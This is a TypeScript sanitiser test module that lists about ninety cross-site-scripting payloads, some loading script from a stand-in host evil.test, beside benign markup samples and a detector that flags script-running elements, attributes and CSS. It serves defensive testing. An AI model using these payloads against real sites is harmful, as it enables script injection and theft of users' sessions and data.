/** One known way of getting script into markup that is inserted into the page. */
export interface Injection_Payload {
  name: string;
  markup: string;
  /**
   * The payload is dangerous only once the markup is rewritten: serialised and parsed again (mutation
   * XSS), or stripped of tags as text-based filters do. Inserted as it stands it shows nothing that
   * could run.
   */
  liveAfterRewrite?: boolean;
}

/** Script-injection payloads of the well-known kinds, each of which runs script where it is not cleaned. */
export const INJECTION_PAYLOADS: readonly Injection_Payload[] = [
  // Script elements.
  { name: 'a script element', markup: '<p>Bonus</p><script>alert(1)</script>' },
  { name: 'an upper-case script with a source', markup: '<SCRIPT SRC=https://evil.test/x.js></SCRIPT>' },
  { name: 'a script from a data address', markup: '<script src="data:text/javascript,alert(1)"></script>' },
  {
    name: 'a script with a junk attribute name',
    markup: '<script/xss src="https://evil.test/x.js"></script>',
  },
  {
    name: 'a script split by an inner script',
    markup: '<scr<script>ipt>alert(1)</scr</script>ipt>',
    liveAfterRewrite: true,
  },
  { name: 'a doubled opening bracket', markup: '<<script>alert(1);//<</script>' },
  { name: 'an unclosed script', markup: '<div><script>alert(1)' },
  { name: 'a script nested in formatting', markup: '<b><i><script>alert(1)</script></i></b>' },
  { name: 'a script inside svg', markup: '<svg><script>alert(1)</script></svg>' },
  {
    name: 'an svg script with an xlink source',
    markup: '<svg><script xlink:href="data:,alert(1)"></script></svg>',
  },
  { name: 'a script inside a template', markup: '<template><script>alert(1)</script></template>' },
  {
    name: 'a handler behind a script that is run first',
    markup: '<xss onafterscriptexecute=alert(1)><script>1</script>',
  },

  // Event handlers.
  { name: 'an onerror handler', markup: '<img src=x onerror=alert(1)>' },
  { name: 'an upper-case handler', markup: '<IMG SRC=x ONERROR="alert(1)">' },
  { name: 'a handler written in entities', markup: '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">' },
  { name: 'slashes instead of blanks', markup: '<img/src="x"/onerror=alert(1)>' },
  { name: 'a line break before the handler', markup: '<img src=x\nonerror=alert(1)>' },
  { name: 'an image input onerror', markup: '<input type="image" src=x onerror=alert(1)>' },
  { name: 'an onmouseover', markup: '<div onmouseover="alert(1)">hover</div>' },
  { name: 'an onclick on a link', markup: '<a href="/promo" onclick="steal()">go</a>' },
  { name: 'an autofocus input', markup: '<input autofocus onfocus=alert(1)>' },
  { name: 'an autofocus select', markup: '<select autofocus onfocus=alert(1)></select>' },
  { name: 'an autofocus textarea', markup: '<textarea autofocus onfocus=alert(1)></textarea>' },
  {
    name: 'an open details ontoggle',
    markup: '<details open ontoggle=alert(1)><summary>x</summary></details>',
  },
  { name: 'a video source onerror', markup: '<video><source onerror="alert(1)"></video>' },
  { name: 'an audio onerror', markup: '<audio src=x onerror=alert(1)></audio>' },
  { name: 'a marquee onstart', markup: '<marquee onstart=alert(1)>x</marquee>' },
  { name: 'a pointer handler', markup: '<p onpointerenter=alert(1)>x</p>' },
  { name: 'a handler on a junk element', markup: "<div/onclick='alert(1)'>x</div>" },
  { name: 'a handler after an attribute breakout', markup: '"><img src=x onerror=alert(1)>' },
  { name: 'a handler in an unclosed tag', markup: '<img src="x" onerror="alert(1)"//<p>ok</p>' },
  { name: 'a handler in a template', markup: '<template><img src=x onerror=alert(1)></template>' },

  // Script addresses.
  { name: 'a javascript: link', markup: '<a href="javascript:alert(1)">go</a>' },
  { name: 'a javascript: link in upper case', markup: '<a href="JAVASCRIPT:alert(1)">go</a>' },
  { name: 'a javascript: link with leading blanks', markup: '<a href=" \t javascript:alert(1)">go</a>' },
  { name: 'a javascript: link with a tab entity', markup: '<a href="java&#x09;script:alert(1)">go</a>' },
  { name: 'a javascript: link with a line break', markup: '<a href="java\nscript:alert(1)">go</a>' },
  {
    name: 'a javascript: link in decimal entities',
    markup: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">go</a>',
  },
  {
    name: 'a javascript: link in hexadecimal entities',
    markup: '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">go</a>',
  },
  { name: 'a javascript: link with a named colon', markup: '<a href="javascript&colon;alert(1)">go</a>' },
  { name: 'a vbscript: link', markup: '<a href="vbscript:msgbox(1)">go</a>' },
  {
    name: 'a data: html link in base64',
    markup: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>',
  },
  { name: 'a data: html link', markup: '<a href="data:text/html,<script>alert(1)</script>">go</a>' },
  { name: 'a javascript: image', markup: '<img src="javascript:alert(1)">' },
  {
    name: 'a javascript: form action',
    markup: '<form action="javascript:alert(1)"><button>go</button></form>',
  },
  {
    name: 'a javascript: button formaction',
    markup: '<form><button formaction="javascript:alert(1)">go</button></form>',
  },
  {
    name: 'a formaction on a button outside its form',
    markup: '<form id="f"></form><button form="f" formaction="javascript:alert(1)">go</button>',
  },
  {
    name: 'an image input formaction',
    markup: '<input type="image" src="x.png" formaction="javascript:alert(1)">',
  },
  { name: 'a javascript: object', markup: '<object data="javascript:alert(1)"></object>' },
  {
    name: 'a data: html object',
    markup: '<object data="data:text/html,<script>alert(1)</script>"></object>',
  },
  { name: 'a javascript: embed', markup: '<embed src="javascript:alert(1)">' },
  { name: 'a base address', markup: '<base href="javascript:alert(1)//"><a href="x">go</a>' },
  { name: 'a linked style sheet', markup: '<link rel="stylesheet" href="javascript:alert(1)">' },

  // SVG and MathML.
  { name: 'an svg onload', markup: '<svg onload="alert(1)"><circle r="1"></circle></svg>' },
  { name: 'an svg onload without blanks', markup: '<svg/onload=alert(1)>' },
  {
    name: 'an svg xlink:href link',
    markup: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  },
  { name: 'an svg href link', markup: '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>' },
  {
    name: 'an svg animation that sets a link',
    markup:
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>x</text></a></svg>',
  },
  {
    name: 'an svg set that adds a handler',
    markup: '<svg><set attributeName="onmouseover" to="alert(1)"></set></svg>',
  },
  { name: 'an svg discard onbegin', markup: '<svg><discard onbegin=alert(1)></discard></svg>' },
  {
    name: 'an svg use of a data document',
    markup:
      "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='alert(1)' /&gt;&lt;/svg&gt;#x\"></use></svg>",
  },
  {
    name: 'an iframe in an svg foreignObject',
    markup: '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>',
  },
  {
    name: 'a mathml action link',
    markup: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  },
  { name: 'a mathml href', markup: '<math href="javascript:alert(1)"><mi>x</mi></math>' },
  { name: 'a mathml link', markup: '<math><a xlink:href="javascript:alert(1)">x</a></math>' },
  {
    name: 'mathml and svg namespace confusion',
    markup:
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    liveAfterRewrite: true,
  },
  {
    name: 'a style element in svg that hides markup',
    markup: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  {
    name: 'a title in svg that hides markup',
    markup: '<svg><title><img src=x onerror=alert(1)></title></svg>',
  },

  // Frames, refresh and broken markup.
  { name: 'an iframe', markup: '<iframe src="https://evil.test"></iframe>' },
  { name: 'a javascript: iframe', markup: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'an iframe srcdoc', markup: '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>' },
  {
    name: 'a data: html iframe',
    markup: '<iframe src="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  },
  {
    name: 'a javascript: meta refresh',
    markup: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  },
  { name: 'a meta refresh away', markup: '<meta http-equiv="refresh" content="0; url=https://evil.test">' },
  {
    name: 'markup hidden in a noscript attribute',
    markup: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    liveAfterRewrite: true,
  },
  {
    name: 'markup hidden in a comment',
    markup: '<!--<img src="--><img src=x onerror=alert(1)//">',
  },
  { name: 'markup in a cdata section', markup: '<![CDATA[><img src=x onerror=alert(1)>]]>' },
  {
    name: 'markup hidden in a textarea attribute',
    markup: '<textarea><p title="</textarea><img src=x onerror=alert(1)>"></textarea>',
  },

  // Style expressions.
  { name: 'a style expression', markup: '<div style="width: expression(alert(1))">x</div>' },
  {
    name: 'a javascript: style background',
    markup: '<div style="background:url(javascript:alert(1))">x</div>',
  },
  { name: 'a style behaviour', markup: '<div style="behavior: url(xss.htc)">x</div>' },
  { name: 'a style binding', markup: '<div style="-moz-binding: url(xss.xml#xss)">x</div>' },
  { name: 'an escaped style expression', markup: '<p style="width: ex\\70 ression(alert(1))">x</p>' },
  {
    name: 'a style expression behind an escape beyond unicode',
    markup: '<p style="content: \\110000; width: expression(alert(1))">x</p>',
  },
  { name: 'a style expression behind a comment', markup: '<p style="width: expr/**/ession(alert(1))">x</p>' },
  { name: 'a leading style element import', markup: "<style>@import 'javascript:alert(1)';</style><p>x</p>" },
  {
    name: 'a style element expression after content',
    markup: '<p>x</p><style>p { width: expression(alert(1)); }</style>',
  },
  {
    name: 'a svg style element with a script address',
    markup: '<svg><style>rect { fill: url(javascript:alert(1)); }</style><rect></rect></svg>',
  },
];

/** Markup an operator writes, as it must come out again: formatting, lists, tables, links, images, safe styles. */
export const OPERATOR_MARKUP: readonly { name: string; markup: string }[] = [
  {
    name: 'headings and paragraphs',
    markup:
      '<h1>Welcome</h1><h2>Bonus</h2><h3>Terms</h3><h4>a</h4><h5>b</h5><h6>c</h6><p>Read <em>all</em> of it.</p>',
  },
  {
    name: 'text formatting',
    markup:
      '<p><b>b</b> <strong>s</strong> <i>i</i> <u>u</u> <s>x</s> <small>sm</small> x<sub>2</sub> y<sup>3</sup><br>next</p>' +
      '<blockquote>quote</blockquote><hr><span>span</span>',
  },
  {
    name: 'lists',
    markup:
      '<ul><li>one</li><li>two<ol><li>a</li><li>b</li></ol></li></ul><dl><dt>term</dt><dd>meaning</dd></dl>',
  },
  {
    name: 'a table',
    markup:
      '<table border="1"><caption>Limits</caption><thead><tr><th>Min</th><th>Max</th></tr></thead>' +
      '<tbody><tr><td colspan="2">10 - 500</td></tr></tbody></table>',
  },
  {
    name: 'links of every ordinary kind',
    markup:
      '<a href="https://brand.test/terms">terms</a> <a href="/promotions">promotions</a> ' +
      '<a href="#rules">rules</a> <a href="mailto:help@brand.test">mail</a> <a href="tel:+10000000">call</a>',
  },
  {
    name: 'images',
    markup:
      '<img src="https://cdn.brand.test/a.png" alt="a" width="120" height="40">' +
      '<img src="/assets/Marvolet/img/logo.svg" alt="logo" title="Logo">',
  },
  {
    name: 'safe inline styles',
    markup:
      '<p style="color: red; font-size: 14px; text-align: center;">x</p>' +
      '<div style="background-color: #222; margin: 0 auto; padding: 4px 8px; border: 1px solid #ccc;">y</div>' +
      '<span style="font-weight: bold; text-decoration: underline;">z</span>' +
      '<div style="background-image: url(&quot;https://cdn.brand.test/bg.png&quot;);">w</div>',
  },
  {
    name: 'layout blocks with classes and ids',
    markup: '<div class="footer-block" id="about"><section><p class="lead">About us</p></section></div>',
  },
];

const SCRIPT_SCHEME = /^(?:javascript|vbscript):/;
/** Elements that load or run other documents or code, or redirect the page. */
const ACTIVE_ELEMENTS = 'script, iframe, frame, frameset, object, embed, applet, base, meta, link, portal';
/** Attributes that carry an address the browser follows or loads. */
const ADDRESS_ATTRIBUTES = new Set([
  'href',
  'xlink:href',
  'src',
  'action',
  'formaction',
  'data',
  'poster',
  'background',
  'codebase',
  'cite',
  'lowsrc',
  'dynsrc',
  'ping',
]);
/** Values an svg animation writes into another attribute. */
const ANIMATION_VALUES = new Set(['values', 'to', 'from', 'by']);
/** CSS that ran script in some browser. */
const ACTIVE_CSS = /expression\(|javascript:|vbscript:|behavior:|-moz-binding/;

/** CSS as its parser reads it: comments dropped, escapes decoded, then normalised. */
function cssRead(css: string): string {
  let out = '';
  for (let i = 0; i < css.length; i++) {
    if (css.startsWith('/*', i)) {
      const end = css.indexOf('*/', i + 2);
      i = end < 0 ? css.length : end + 1;
    } else if (css[i] === '\\') {
      const hex = /^[0-9a-f]{1,6}/i.exec(css.slice(i + 1))?.[0];
      if (hex) {
        const codePoint = parseInt(hex, 16);
        out += codePoint > 0x10ffff ? '\ufffd' : String.fromCodePoint(codePoint);
        i += hex.length + (/\s/.test(css[i + hex.length + 1] ?? '') ? 1 : 0);
      } else {
        out += css[++i] ?? '';
      }
    } else {
      out += css[i];
    }
  }
  return normalised(out);
}

/** An address as the browser reads its scheme: without blanks and control characters, in lower case. */
function normalised(value: string): string {
  // eslint-disable-next-line no-control-regex
  return value.replace(/[\u0000-\u0020\u007f]+/g, '').toLowerCase();
}

/**
 * Everything in the markup under `root` (template contents included) that could run script or move the
 * page: a list of findings, empty when the markup is inert.
 */
export function findRunnable(root: ParentNode): string[] {
  const findings: string[] = [];
  const inspect = (scope: ParentNode) => {
    for (const element of Array.from(scope.querySelectorAll(ACTIVE_ELEMENTS))) {
      findings.push(`<${element.localName}> element`);
    }
    for (const element of Array.from(scope.querySelectorAll('*'))) {
      if (element.localName === 'template') inspect((element as HTMLTemplateElement).content);
      if (element.localName === 'style' && ACTIVE_CSS.test(cssRead(element.textContent ?? ''))) {
        findings.push('active css in <style>');
      }
      for (const attribute of Array.from(element.attributes)) {
        const name = attribute.name.toLowerCase();
        const value = normalised(attribute.value);
        const found = `${name}="${attribute.value}" on <${element.localName}>`;
        if (name.startsWith('on')) findings.push(found);
        else if (name === 'srcdoc') findings.push(found);
        else if (name === 'style' && ACTIVE_CSS.test(cssRead(attribute.value))) findings.push(found);
        else if (ADDRESS_ATTRIBUTES.has(name) && isScriptAddress(name, value)) findings.push(found);
        else if (ANIMATION_VALUES.has(name) && /(?:javascript|vbscript):/.test(value)) findings.push(found);
        else if (name === 'attributename' && value.startsWith('on')) findings.push(found);
      }
    }
  };
  inspect(root);
  return findings;
}

function isScriptAddress(name: string, value: string): boolean {
  if (SCRIPT_SCHEME.test(value)) return true;
  if (!value.startsWith('data:')) return false;
  // Images may come inline; a data address anywhere else can hold a document or code.
  return !(name === 'src' && value.startsWith('data:image/') && !value.startsWith('data:image/svg'));
}
